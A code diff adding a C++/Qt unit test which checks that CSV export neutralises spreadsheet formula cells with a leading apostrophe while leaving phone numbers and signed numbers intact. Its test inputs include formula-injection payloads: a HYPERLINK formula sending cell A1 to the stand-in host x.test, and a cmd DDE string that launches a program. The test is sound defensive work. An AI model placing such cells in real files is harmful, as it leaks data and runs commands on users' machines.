@@ -122,6 +122,47 @@ TEST_F(ExportFixture, CsvHasBomHeadersAndQuotedFieldsThatRoundTrip) {
     EXPECT_EQ(rows[2], (QStringList{"2", "二号店", "", "00571-1", "", "杭州市", "餐饮 ", "", "", ""}));
 }
 
+// Titles and addresses come from third parties and cities from the user: a
+// cell a spreadsheet would run as a formula is read back with a leading
+// apostrophe, while phones and coordinates written as signed numbers are
+// read back as they were.
+TEST_F(ExportFixture, CsvNeutralisesFormulaCellsAndLeavesSignedNumbersAlone) {
+    const struct {
+        QString text;
+        bool neutralised;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.test/?\"&A1,\"点\")", true},
+        {"+SUM(A1:A9)", true},
+        {"-2+3+cmd|' /C calc'!A0", true},
+        {"@SUM(1,2)", true},
+        {"\t=1+1", true},
+        {"-1-1", false},  // digits only: nothing to call or reference
+        {"+86 138 0013 8000", false},
+        {"-1.5", false},
+        {"+86-571-8888 6666", false},
+        {"-", true},
+        {"王记=面馆", false},
+        {"", false},
+    };
+    for (const auto& c : cases) {
+        StoredRecord r = plain(c.text);
+        r.address = c.text;
+        r.city = c.text;
+        store->insert(r);
+    }
+    const QString file = dir.filePath("formulas.csv");
+    ASSERT_TRUE(exportRecords(ExportFormat::Csv, *store, file).ok());
+    const QList<QStringList> rows = parseCsv(QString::fromUtf8(read(file).mid(3)));
+    ASSERT_EQ(rows.size(), qsizetype(std::size(cases)) + 1);
+    for (size_t i = 0; i < std::size(cases); ++i) {
+        const QString expected = cases[i].neutralised ? "'" + cases[i].text : cases[i].text;
+        const QStringList& row = rows[qsizetype(i) + 1];
+        EXPECT_EQ(row.value(1), expected) << cases[i].text.toStdString();  // title
+        EXPECT_EQ(row.value(4), expected) << cases[i].text.toStdString();  // address
+        EXPECT_EQ(row.value(5), expected) << cases[i].text.toStdString();  // city
+    }
+}
+
 TEST_F(ExportFixture, XlsxKeepsEveryCellAStringWithHeadersAndWidths) {
     store->insert(sample());
     store->insert(plain("二号店"));
